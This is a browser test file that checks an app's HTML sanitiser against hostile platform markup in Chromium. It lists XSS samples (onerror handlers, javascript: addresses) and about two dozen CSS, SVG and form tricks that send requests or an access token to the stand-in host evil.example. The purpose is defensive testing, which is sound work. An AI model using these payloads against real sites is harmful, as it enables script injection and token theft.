// @vitest-environment node
// Hostile platform HTML through every path that turns server text into markup, checked in
// Chromium: the engine of the phone's web view, whose parser and event handlers are the ones
// that matter (happy-dom parses differently and runs no inline handlers).
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Browser, Page } from 'playwright-core';
import { build, type Rollup } from 'vite';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { findChromium, root } from '../../../../scripts/lib/ensure.mjs';
import { buildConstantsFromEnv } from '../../../../scripts/vite/build-constants';
import { handlebarsPlugin } from '../../../../scripts/vite/handlebars-plugin';
import { launchChromium } from '../../../e2e/support/chromium';
import { HOSTILE_MARKUP as HOSTILE } from '../../../support/hostileMarkup';

/**
 * No server stands behind this address. The route set up in beforeAll answers for it, as it does
 * for the other hosts.
 */
const APP = 'http://app.test';
const PLATFORM = 'https://intranet.demo.test';
/**
 * A text that occurs nowhere else, so searching requests and markup for it finds the token and
 * nothing but the token.
 */
const TOKEN = 'SECRET-TOKEN-51c9';
/**
 * What the route sends for a picture of the platform. The last test recognises it in the markup by
 * the way its base64 text begins.
 */
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64');

/**
 * Source of the module that is bundled and loaded into the page. The root, platform and token are
 * filled in here, in Node; the rest runs in Chromium. The functions are put on window.kit because
 * page.evaluate can reach them there but cannot be handed a function. `sanitised` is the sanitiser
 * alone, to compare cleanHTML with.
 */
const ENTRY = `
import { cleanHTML, stripHTML } from '${root}/src/helpers/ui/content';
import { linkify } from '${root}/src/helpers/ui/linkify';
import { showMessage } from '${root}/src/helpers/ui/messages';
import { ImageHelper } from '${root}/src/helpers/image';
import { appContext } from '${root}/src/helpers/appContext';
import { parseSafeFragment } from '${root}/src/helpers/sanitiser';
import { serializeFragment } from '${root}/src/helpers/text';
appContext.version = { id: 1, get: (name) => (name === 'url' ? 'intranet.demo.test' : undefined), getBaseUrl: () => '${PLATFORM}', hasModule: () => true };
appContext.account = { id: 7, get: () => undefined, getVelmoraToken: () => '${TOKEN}', getNSToken: () => 'ns', getDatabaseName: () => 'qtm_account_7' };
window.kit = { cleanHTML, stripHTML, linkify, showMessage, rewriteImageTags: (html) => ImageHelper.rewriteImageTags(html), sanitised: (html) => serializeFragment(parseSafeFragment(html)) };
`;


// Pictures whose addresses try to carry the token somewhere else.
const TOKEN_TRAPS = [
  '<img src="https://evil.example/avatars/a.png?u=https://intranet.demo.test/api/">',
  '<img src="https://intranet.demo.test.evil.example/inline_images/1.png">',
  '<img src="https://intranet.demo.test@evil.example/avatars/a.png">',
  '<img src="//evil.example/group_avatars/a.png">',
  '<img src="http://app.test/avatars/a.png?x-proxy-target=https%3A%2F%2Fevil.example">',
  `<div style="background-image:url('https://evil.example/avatars/b.png')">x</div>`,
  '<img src="/api/inline_images/5">',
  '<video poster="/thought_avatar/p.png"><b>x</b><source src="https://intranet.demo.test/videos/1.mp4"></video>',
];

// Ways platform HTML can make the web view fetch something by itself, each sending what it loads
// to a path of its own on a foreign host. `raw` says whether Chromium fetches it when the markup
// goes into a page as written (the control below checks that it does); some are kept for engines
// that would. A trick is set off the way a member would: forms submitted, buttons and links tapped.
const FOREIGN = 'https://evil.example';
/**
 * `at` is the foreign host with a path numbered by the trick's place in this list: the fourth
 * entry loads from /t3/a.png, and its requests are found again by that /t3/. A trick with several
 * ways of loading gives each its own file name, so a request also tells which of them got through.
 */
const LOADING_TRICKS: ReadonlyArray<{ kind: string; raw: boolean; markup: (at: string) => string }> = [
  { kind: 'style element', raw: true, markup: (at) => `<p>x</p><style>body { background: url(${at}/a.png) }</style>` },
  { kind: '@import', raw: true, markup: (at) => `<p>x</p><style>@import url(${at}/a.css); @import "${at}/b.css";</style>` },
  { kind: '@font-face', raw: true, markup: (at) => `<p>font</p><style>@font-face { font-family: trick; src: url(${at}/a.woff) } p { font-family: trick }</style>` },
  { kind: 'url() in a style attribute', raw: true, markup: (at) => `<div style="background: url(${at}/a.png); height: 20px">x</div>` },
  { kind: 'protocol-relative url()', raw: true, markup: (at) => `<div style="background-image: url('${at.replace('https:', '')}/a.png'); height: 20px">x</div>` },
  { kind: 'escaped url()', raw: true, markup: (at) => `<div style="background: \\75 rl(${at}/a.png); height: 20px">x</div>` },
  { kind: 'image-set()', raw: true, markup: (at) => `<div style="background-image: image-set('${at}/a.png' 1x); height: 20px">x</div><div style="background-image: -webkit-image-set(url(${at}/b.png) 1x); height: 20px">y</div>` },
  { kind: 'custom property', raw: true, markup: (at) => `<div style="--trick: url(${at}/a.png)"><p style="background-image: var(--trick); height: 20px">x</p></div>` },
  {
    kind: 'other loading properties',
    raw: true,
    markup: (at) =>
      `<ul style="list-style-image: url(${at}/a.png)"><li>x</li></ul><p style="border: 10px solid; border-image: url(${at}/b.png) 30">y</p>` +
      `<p style="mask-image: url(${at}/c.png); height: 20px">z</p><p style="content: url(${at}/d.png)">w</p><p style="cursor: url(${at}/e.png), auto">v</p>`,
  },
  { kind: 'SVG image href', raw: true, markup: (at) => `<svg width="50" height="50"><image href="${at}/a.png" width="50" height="50"></image></svg>` },
  { kind: 'SVG image xlink:href', raw: true, markup: (at) => `<svg width="50" height="50"><image xlink:href="${at}/a.png" width="50" height="50"></image></svg>` },
  {
    kind: 'SVG feImage',
    raw: true,
    markup: (at) => `<svg width="50" height="50"><filter id="f"><feImage href="${at}/a.png"></feImage><feImage xlink:href="${at}/b.png"></feImage></filter><rect width="50" height="50" filter="url(#f)"></rect></svg>`,
  },
  { kind: 'SVG use', raw: false, markup: (at) => `<svg width="50" height="50"><use href="${at}/a.svg#x"></use><use xlink:href="${at}/b.svg#x"></use></svg>` },
  {
    kind: 'SVG references to other documents',
    raw: true,
    markup: (at) =>
      `<svg width="50" height="50"><linearGradient id="g" href="${at}/a.svg#h"></linearGradient>` +
      `<rect width="50" height="50" fill="url(${at}/b.svg#g)" filter="url(${at}/c.svg#f)" mask="url(${at}/d.svg#m)" clip-path="url(${at}/e.svg#c)" style="stroke: url(${at}/f.svg#s); mask-image: url(${at}/g.png)"></rect></svg>`,
  },
  { kind: 'SVG style element', raw: true, markup: (at) => `<svg width="50" height="50"><style>@import url(${at}/a.css); rect { mask-image: url(${at}/b.png) }</style><rect width="50" height="50"></rect></svg>` },
  { kind: 'form action', raw: true, markup: (at) => `<form action="${at}/a"><input name="q" value="1"><button>go</button></form>` },
  { kind: 'formaction', raw: true, markup: (at) => `<form><input name="q" value="1"><button formaction="${at}/a" formmethod="get">go</button><input type="submit" formaction="${at}/b"></form>` },
  { kind: 'object, embed, iframe', raw: true, markup: (at) => `<object data="${at}/a.html"></object><embed src="${at}/b.html"><iframe src="${at}/c.html"></iframe>` },
  { kind: 'link', raw: true, markup: (at) => `<link rel="stylesheet" href="${at}/a.css"><link rel="preload" as="image" href="${at}/b.png"><link rel="prefetch" href="${at}/c">` },
  { kind: 'meta refresh', raw: true, markup: (at) => `<meta http-equiv="refresh" content="0;url=${at}/a.html">` },
  { kind: 'base address', raw: true, markup: (at) => `<base href="${at}/"><div style="background: url(a.png); height: 20px">x</div>` },
  { kind: 'background attribute', raw: true, markup: (at) => `<table background="${at}/a.png"><tbody><tr><td>x</td></tr></tbody></table>` },
  { kind: 'srcset', raw: true, markup: (at) => `<img srcset="${at}/a.png 1x"><picture><source srcset="${at}/b.png"><img alt="b"></picture>` },
  { kind: 'poster', raw: true, markup: (at) => `<video poster="${at}/a.png" width="50" height="50"></video>` },
  { kind: 'media sources', raw: true, markup: (at) => `<video src="${at}/a.mp4" preload="auto"></video><audio src="${at}/b.mp3" preload="auto"></audio><video preload="auto"><source src="${at}/c.mp4"></video>` },
  { kind: 'pictures quoted otherwise', raw: true, markup: (at) => `<img src='${at}/a.png'><img src=${at}/b.png><input type="image" src="${at}/c.png">` },
  { kind: 'link ping', raw: true, markup: (at) => `<a href="#here" ping="${at}/a">tap</a>` },
];

/**
 * Attributes whose value the browser may open or load. Names are put in small letters before they
 * are looked up, so entries here have to be in small letters too.
 */
const URL_ATTRIBUTES = ['href', 'src', 'xlink:href', 'action', 'formaction', 'data', 'poster', 'srcset', 'background'];

/**
 * Looked up while the file loads, because describe.skipIf below needs the answer when the tests
 * are collected.
 */
const chromium = findChromium();
let browser: Browser | undefined;
let page: Page;
/**
 * Addresses asked for by the page, apart from the start page and the bundle. The route handler
 * keeps hold of this array, so tests clear it by setting its length to 0 instead of making a new
 * one.
 */
const requested: string[] = [];

/**
 * Builds the entry with Vite and returns its output by path, such as /kit.js, ready for the route
 * to serve.
 */
async function bundle(): Promise<Map<string, string | Uint8Array>> {
  // A folder outside the project. The entry's imports still resolve, since they are written as
  // full paths from the project's root.
  const dir = mkdtempSync(join(tmpdir(), 'kit-'));
  const entry = join(dir, 'entry.js');
  writeFileSync(entry, ENTRY);
  try {
    // Leaves the project's own Vite configuration aside, so what the sources need is given here:
    // the Handlebars plugin, the build constants and the replacement for jquery. With `write` off
    // the output stays in memory. The fixed entry name matters, as the start page loads /kit.js.
    const result = (await build({
      configFile: false,
      root,
      logLevel: 'silent',
      plugins: [handlebarsPlugin()],
      define: { __BUILD_CONSTANTS__: JSON.stringify(buildConstantsFromEnv({})), __PHONE_BUNDLE__: 'false' },
      resolve: { alias: { jquery: join(root, 'src/lib/no-jquery.ts') } },
      worker: { format: 'es' },
      build: {
        write: false,
        minify: false,
        modulePreload: false,
        target: 'es2022',
        rollupOptions: { input: entry, output: { entryFileNames: 'kit.js', chunkFileNames: 'chunks/[name]-[hash].js', assetFileNames: 'assets/[name]-[hash][extname]' } },
      },
    })) as Rollup.RollupOutput | Rollup.RollupOutput[];
    const files = new Map<string, string | Uint8Array>();
    // Vite returns one result or a list of them, depending on the outputs configured; both are
    // read the same way.
    for (const output of Array.isArray(result) ? result : [result]) {
      // Code chunks carry text, while assets can be text or bytes. The leading slash makes the
      // keys equal to a URL's pathname, which is how the route looks them up.
      for (const file of output.output) files.set('/' + file.fileName, file.type === 'chunk' ? file.code : file.source);
    }
    return files;
  } finally {
    // Removed after a failed build as well. The result no longer needs the folder, since its files
    // are held in the map.
    rmSync(dir, { recursive: true, force: true });
  }
}

/**
 * The type is not a detail: Chromium refuses to run a module script that is not served as
 * JavaScript, and then window.kit would never appear.
 */
function contentType(path: string): string {
  if (path.endsWith('.js')) return 'text/javascript';
  if (path.endsWith('.css')) return 'text/css';
  if (path.endsWith('.wasm')) return 'application/wasm';
  return 'application/octet-stream';
}

describe.skipIf(!chromium)('platform HTML in Chromium', () => {
  beforeAll(async () => {
    // The order counts: the bundle has to be ready before the route can serve it, and the route
    // has to be in place before the page opens.
    const files = await bundle();
    browser = await launchChromium();
    const context = await browser.newContext();
    // Catches the requests of all pages and frames in this context, so the foreign hosts in the
    // markup are never really contacted.
    await context.route('**/*', async (route) => {
      const url = new URL(route.request().url());
      // The list of fired handlers is made by a plain script in the head, before the module loads,
      // so a handler has somewhere to report from the start.
      if (url.origin === APP && url.pathname === '/') {
        return route.fulfill({
          contentType: 'text/html',
          body: '<!doctype html><html><head><script>window.__fired = [];</script><script type="module" src="/kit.js"></script></head><body><div id="out"></div></body></html>',
        });
      }
      // The bundle's own files, including chunks loaded later, are answered here and do not get
      // into `requested`.
      if (url.origin === APP && files.has(url.pathname)) {
        const body = files.get(url.pathname)!;
        return route.fulfill({ contentType: contentType(url.pathname), body: typeof body === 'string' ? body : Buffer.from(body) });
      }
      requested.push(url.href);
      // Where a request would end up. One to the app's own address counts as going to the host in
      // x-proxy-target, if it names one; other requests go to their own origin. Only what ends at
      // the platform gets a picture, the rest a 404.
      const target = url.origin === APP ? url.searchParams.get('x-proxy-target') : url.origin;
      if (target === PLATFORM) return route.fulfill({ contentType: 'image/png', body: PNG });
      return route.fulfill({ status: 404, body: '' });
    });
    page = await context.newPage();
    await page.goto(APP + '/');
    // A module script runs on its own time, so the tests wait until it has put the functions on
    // window.
    await page.waitForFunction(() => 'kit' in window);
  }, 120000);

  afterAll(async () => {
    // There is no browser to close if building the bundle or starting Chromium failed in
    // beforeAll.
    await browser?.close();
  });

  it('cleans platform HTML as the content cards expect', async () => {
    // The function is sent to the page as text and its result comes back as plain data, so all
    // samples are cleaned in one go and compared as one object.
    const results = await page.evaluate(() => {
      const { cleanHTML, stripHTML } = (window as unknown as { kit: Record<string, (...args: unknown[]) => unknown> }).kit;
      return {
        hello: cleanHTML('Hello'),
        traps: cleanHTML('Tom & Jerry <3 "you"'),
        empty: cleanHTML(''),
        absent: cleanHTML(null),
        imageInParagraph: cleanHTML('<p>a<img src="x.png">b</p>'),
        figure: cleanHTML('<figure><img src="x"><figcaption>c</figcaption></figure><p>t</p>'),
        keepImages: cleanHTML('<p>a<img src="x.png" alt="x">b</p>', false),
        singleQuoted: cleanHTML(`<p><video src='v.mp4' poster='p.png'></video><source srcset='a.png 2x'></p>`),
        stripReformed: stripHTML('<<b>img src=x onerror=alert(1)>'),
        stripHeart: stripHTML('I <3 <mark class="m">you</mark>', ['mark']),
        ordinaryStyle: cleanHTML('<p style="color: rgb(200, 0, 0); text-align: center; margin: 0 4px">x</p>'),
        sameDocumentFill: cleanHTML('<svg><linearGradient id="g"></linearGradient><rect fill="url(#g)" style="stroke: url(#g)"></rect></svg>'),
        fixedOverlay: cleanHTML('<div style="position: fixed; inset: 0; z-index: 99999; color: red">x</div>'),
        styleKeptWithPictures: cleanHTML('<div style="background: url(https://cdn.example/a.png)">x</div>', false),
        actsOutside: cleanHTML('<div popover id="p">x</div><button popovertarget="p" commandfor="lock" command="show-modal">b</button><label for="app-pincode">l</label><label for="own">o</label><input id="own">'),
        form: cleanHTML('<form action="/search" method="post"><input name="q"></form>'),
      };
    });
    // Some results need a second look. In stripReformed, taking out <b> joins the rest into an img
    // tag, so it has to come out escaped. In fixedOverlay the browser writes the style anew once
    // `position` is gone, hence 0px and the last semicolon. In actsOutside a label keeps its `for`
    // when the field is in the same markup, as "own" is, and loses it when it points elsewhere.
    expect(results).toEqual({
      hello: '<p>Hello</p>',
      traps: '<p>Tom &amp; Jerry &lt;3 "you"</p>',
      empty: '<p></p>',
      absent: '',
      imageInParagraph: '<p>ab</p>',
      figure: '<p>t</p>',
      keepImages: '<p>a<img src="x.png" alt="x">b</p>',
      singleQuoted: '<p><video></video><source></p>',
      stripReformed: '&lt;img src=x onerror=alert(1)&gt;',
      stripHeart: 'I &lt;3 <mark>you</mark>',
      // Styles that load nothing and stay in their box are kept as written.
      ordinaryStyle: '<p style="color: rgb(200, 0, 0); text-align: center; margin: 0 4px">x</p>',
      sameDocumentFill: '<svg><linearGradient id="g"></linearGradient><rect fill="url(#g)" style="stroke: url(#g)"></rect></svg>',
      fixedOverlay: '<div style="inset: 0px; z-index: 99999; color: red;">x</div>',
      styleKeptWithPictures: '<div style="background: url(https://cdn.example/a.png)">x</div>',
      actsOutside: '<div id="p">x</div><button>b</button><label>l</label><label for="own">o</label><input id="own">',
      // A field without a name is named by its kind (here its key: no catalogue is started).
      form: '<form action="/search" method="dialog"><input name="q" aria-label="general.platform_field"></form>',
    });
  });

  it('an embedded frame (a video) becomes a link to what it showed, named by its title, wherever the text is shown', async () => {
    const results = await page.evaluate(async () => {
      const { cleanHTML, rewriteImageTags } = (window as unknown as { kit: Record<string, (...args: unknown[]) => unknown> }).kit;
      return {
        titled: cleanHTML('<p>Watch:</p><iframe src="https://www.youtube.com/embed/abc" title="Town hall &amp; <questions>" width="560"></iframe>'),
        untitled: cleanHTML('<p><iframe src="//player.vimeo.com/video/7" width="560"></iframe></p>', false),
        platformPath: cleanHTML('<iframe src="/embed/maps/3"></iframe>'),
        withPictures: await rewriteImageTags('<iframe src="https://www.youtube.com/embed/abc"></iframe>'),
        nothingToOpen: cleanHTML('<iframe src="javascript:alert(1)"></iframe><iframe srcdoc="<p>x</p>"></iframe><iframe src=" "></iframe><p>t</p>'),
      };
    });
    // The title is decoded and escaped again as the link's text; without a title the address
    // serves as the text. A frame with a script address, with only a srcdoc or with a blank
    // address has nothing to open and leaves no link behind.
    expect(results).toEqual({
      titled: '<p>Watch:</p><a href="https://www.youtube.com/embed/abc">Town hall &amp; &lt;questions&gt;</a>',
      untitled: '<p><a href="//player.vimeo.com/video/7">//player.vimeo.com/video/7</a></p>',
      platformPath: '<a href="/embed/maps/3">/embed/maps/3</a>',
      withPictures: '<div><a href="https://www.youtube.com/embed/abc">https://www.youtube.com/embed/abc</a></div>',
      nothingToOpen: '<p>t</p>',
    });
  });

  it('plain text and texts cleaned before come out as the sanitiser makes them', async () => {
    // Chosen for what a parser or serialiser may change without notice: line endings, a null
    // character, a no-break space, quotes, a bare & or >. The last one is markup with a picture.
    const texts = ['', 'Hello', '  spaced  ', `quotes "x" 'y'`, 'unicode é ✓ 😀', 'line\nbreak\ttab', 'a&b', 'a\u00a0b', 'a\r\nb', 'a\0b', 'x > y', '<p>a<img src="x.png">b</p>'];
    const results = await page.evaluate((texts) => {
      const { cleanHTML, sanitised } = (window as unknown as { kit: Record<string, (...args: unknown[]) => string> }).kit;
      // The same text is cleaned twice, so that a result remembered from the first call would have
      // to be equal as well. Plain text is wrapped in a paragraph for the sanitiser, because
      // cleanHTML does that too: "Hello" becomes <p>Hello</p>.
      return texts.map((text) => {
        const html = text.startsWith('<') ? text : `<p>${text}</p>`;
        return { text, first: cleanHTML(text, false), again: cleanHTML(text, false), sanitiser: sanitised(html) };
      });
    }, texts);
    // The text stands on both sides of the comparison so that a failure shows which one it was.
    for (const { text, first, again, sanitiser } of results) expect({ text, first, again }).toEqual({ text, first: sanitiser, again: sanitiser });
  });

  it('the page does run a handler put in unsanitised (the check below can fail)', async () => {
    const fired = await page.evaluate(async () => {
      const control = document.createElement('div');
      control.innerHTML = '<img src=x onerror=__fired.push("control")>';
      document.body.appendChild(control);
      // The failed load of a picture is reported later, not while the element is being added, so
      // the handler needs time to run.
      await new Promise((resolve) => setTimeout(resolve, 500));
      control.remove();
      // Takes the entries out of the page's list. The tests share one page, and the next one
      // expects the list to be empty.
      const seen = (window as unknown as { __fired: unknown[] }).__fired.splice(0);
      return seen;
    });
    expect(fired).toEqual(['control']);
  });

  it('no hostile payload runs, keeps a handler or a script address, on any path into a page', async () => {
    // The payloads and attribute names are passed as an argument, since the function runs in the
    // page and cannot see the variables of this file.
    const { problems, fired } = await page.evaluate(
      async ({ corpus, urlAttributes }) => {
        const kit = (window as unknown as { kit: Record<string, (...args: unknown[]) => unknown> }).kit;
        const out = document.getElementById('out')!;
        const problems: string[] = [];
        for (const payload of corpus) {
          // Checked twice: put into the page as it is, and once more after cleanHTML, as one
          // helper's output is the other's input there.
          const rewritten = (await kit.rewriteImageTags(payload)) as string;
          const outputs: Record<string, string> = {
            cleanHTML: kit.cleanHTML(payload) as string,
            'cleanHTML keeping images': kit.cleanHTML(payload, false) as string,
            stripHTML: kit.stripHTML(payload, ['mark', 'b', 'br']) as string,
            linkify: kit.linkify(payload) as string,
            rewriteImageTags: rewritten,
            'rewriteImageTags then cleanHTML': kit.cleanHTML(rewritten, false) as string,
          };
          for (const [path, html] of Object.entries(outputs)) {
            const box = document.createElement('div');
            box.innerHTML = html;
            // Put into the live document, because some handlers fire only for elements that are in
            // it. The boxes stay until the end, when events are sent over all of them.
            out.appendChild(box);
            const where = `${path} of ${payload}`;
            if (box.querySelector('script, iframe, object, embed, frame, frameset, base, meta, link')) problems.push(`active element: ${where}`);
            for (const element of Array.from(box.querySelectorAll('*'))) {
              for (const attribute of Array.from(element.attributes)) {
                if (/^on/i.test(attribute.name)) problems.push(`handler ${attribute.name}: ${where}`);
                // Browsers ignore tabs and line breaks inside an address, so a script scheme split
                // by a tab still works as one. They are removed here before the scheme is
                // compared.
                const address = attribute.value.replace(/[\s\u0000-\u001f]/g, '');
                // A data address is allowed when it holds a picture and reported otherwise, since
                // it could hold a whole page.
                if (urlAttributes.includes(attribute.name.toLowerCase()) && /^(javascript|vbscript):|^data:(?!image\/)/i.test(address)) {
                  problems.push(`script address in ${attribute.name}: ${where}`);
                }
              }
            }
            if (path === 'linkify') {
              // linkify gets plain text, not markup: what looks like a tag in the payload has to
              // appear as readable characters, so the box's text must equal the payload exactly.
              if (box.textContent !== payload) problems.push(`linkify changed the text: ${where}`);
              for (const element of Array.from(box.querySelectorAll('*'))) {
                // Links are the one element linkify may make, and only for web, mail and phone
                // addresses.
                if (element.localName !== 'a' || !/^(https?|mailto|tel):/.test(element.getAttribute('href') ?? '')) problems.push(`linkify made ${element.outerHTML}: ${where}`);
              }
            }
            if (path === 'stripHTML') {
              for (const element of Array.from(box.querySelectorAll('*'))) {
                // The list handed to stripHTML allows tags, not their attributes: a <mark
                // class="m"> may stay only as a bare <mark>.
                if (!['mark', 'b', 'br'].includes(element.localName) || element.attributes.length > 0) problems.push(`stripHTML kept ${element.outerHTML}: ${where}`);
              }
            }
          }
          // Messages are put into the page by the helper itself, so there is no returned markup to
          // look through. This path is judged by the sweep of events below and by the list of
          // fired handlers.
          kit.showMessage(payload, 0, 'error');
        }
        // Give every handler its chance: pictures fail, focus moves, pointers pass over.
        for (const element of Array.from(document.body.querySelectorAll('*'))) {
          element.dispatchEvent(new MouseEvent('mouseover', { bubbles: true }));
          // Not all elements are HTML elements, and some may have no focus method, hence the
          // optional call.
          (element as HTMLElement).focus?.();
        }
        await new Promise((resolve) => setTimeout(resolve, 1000));
        return { problems, fired: (window as unknown as { __fired: unknown[] }).__fired };
      },
      { corpus: HOSTILE, urlAttributes: URL_ATTRIBUTES },
    );
    expect(problems).toEqual([]);
    expect(fired).toEqual([]);
  }, 60000);

  it('with pictures removed, cleaned HTML makes no request by itself, however it tries (and as written, each trick does)', async () => {
    const markups = LOADING_TRICKS.map(({ markup }, index) => markup(`${FOREIGN}/t${index}`));
    // Runs all tricks in the page, as written or cleaned first. Both runs go through the same
    // steps, so the difference in requests comes from the cleaning alone.
    const setOff = (clean: boolean) =>
      page.evaluate(
        async ({ markups, clean }) => {
          const kit = (window as unknown as { kit: Record<string, (...args: unknown[]) => unknown> }).kit;
          // Each trick in a frame of its own, so that one that moves its document away spoils no other.
          await Promise.all(
            markups.map(async (markup) => {
              const frame = document.createElement('iframe');
              frame.style.cssText = 'width: 320px; height: 240px';
              // Listened for before the frame is filled and added, so the load event cannot be
              // missed.
              const loaded = new Promise((resolve) => frame.addEventListener('load', resolve, { once: true }));
              frame.srcdoc = '<!doctype html><html><head></head><body>' + (clean ? (kit.cleanHTML(markup) as string) : markup) + '</body></html>';
              document.body.appendChild(frame);
              await loaded;
              const frameDocument = frame.contentDocument;
              // Null once the frame has moved to a document of another origin. There is nothing
              // left to tap then, and the request for that document has already been recorded.
              if (!frameDocument) return;
              // requestSubmit goes through the steps of a real submission, using the form's own
              // action. Addresses in a formaction are reached by the clicks that follow.
              for (const form of Array.from(frameDocument.querySelectorAll('form'))) form.requestSubmit();
              for (const control of Array.from(frameDocument.querySelectorAll('button, input, a, area'))) {
                control.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
              }
            }),
          );
          await new Promise((resolve) => setTimeout(resolve, 1500));
          // Cleared away so that the second run does not find the frames of the first still
          // loading.
          for (const frame of Array.from(document.querySelectorAll('iframe'))) frame.remove();
        },
        { markups, clean },
      );
    // The slash after the number keeps the tricks apart: /t1/ does not match an address under
    // /t10/.
    const reachedBy = () =>
      LOADING_TRICKS.map(({ kind }, index) => ({ kind, requests: requested.filter((address) => address.includes(`/t${index}/`)) }));

    requested.length = 0;
    await setOff(false);
    const asWritten = reachedBy();
    // Lists the tricks marked `raw` that made no request as written and expects none. Without
    // this, a trick that had stopped working would look like one that cleaning had prevented.
    expect(asWritten.filter((trick, index) => LOADING_TRICKS[index]!.raw && trick.requests.length === 0).map(({ kind }) => kind)).toEqual([]);

    requested.length = 0;
    await setOff(true);
    // The frame is left as a link to its address, which the member may open: the tap above
    // follows it, and that is the one request.
    const frameTrick = LOADING_TRICKS.findIndex(({ kind }) => kind === 'object, embed, iframe');
    // The iframe is the third element of that trick, so its address ends in c.html. The object and
    // the embed, a and b, leave nothing behind.
    const frameLink = `${FOREIGN}/t${frameTrick}/c.html`;
    expect(reachedBy().filter((trick) => trick.requests.length > 0)).toEqual([{ kind: 'object, embed, iframe', requests: [frameLink] }]);
    // The check above sees only paths that belong to a trick. This one looks at all recorded
    // requests, so one to another address would show up too.
    expect(requested).toEqual([frameLink]);
  }, 60000);

  it('the access token reaches no host but the platform, in requests or in the markup', async () => {
    requested.length = 0;
    const markup = await page.evaluate(async (traps) => {
      const kit = (window as unknown as { kit: Record<string, (...args: unknown[]) => unknown> }).kit;
      const out = document.getElementById('out')!;
      const results: string[] = [];
      for (const trap of traps) {
        // The pictures are rewritten first, which is where a token can get into an address, and
        // cleaned afterwards with pictures kept.
        const html = kit.cleanHTML((await kit.rewriteImageTags(trap)) as string, false) as string;
        out.insertAdjacentHTML('beforeend', html);
        results.push(html);
      }
      await new Promise((resolve) => setTimeout(resolve, 1000));
      return results;
    }, TOKEN_TRAPS);

    // The host an address leads to in the end. For one on the app's address that is the proxy
    // target, or the app itself when none is named; relative addresses are read against the app.
    const reaches = (address: string): string => {
      const url = new URL(address, APP);
      return url.origin === APP ? (url.searchParams.get('x-proxy-target') ?? APP) : url.origin;
    };
    const withToken = requested.filter((address) => address.includes(TOKEN));
    // At least one request has to carry the token, otherwise the loop below would pass without
    // having checked anything.
    expect(withToken.length).toBeGreaterThan(0);
    for (const address of withToken) expect(reaches(address), address).toBe(PLATFORM);
    for (const html of markup) {
      // Data attributes are searched as well as src and href: an address kept there is not
      // requested yet, but may be once a script uses it.
      for (const [, address] of html.matchAll(/(?:src|href|data-[\w-]+)="([^"]*)"/g)) {
        // The address is read from the text of the markup, where & is written as &amp;. Left so, a
        // later parameter would be called "amp;x-proxy-target" and would not be found.
        if (address!.includes(TOKEN)) expect(reaches(address!.replaceAll('&amp;', '&')), address).toBe(PLATFORM);
      }
    }
    // The platform's own picture and the video poster were loaded; the outside ones were not given it.
    expect(markup[6]).toMatch(/src="data:image\/png;base64,iVBOR/);
    // The results keep the order of TOKEN_TRAPS, so 6 and 7 are the last two entries there. A new
    // trap put before them shifts these numbers.
    expect(markup[7]).toContain('native_video_widget');
  }, 60000);
});
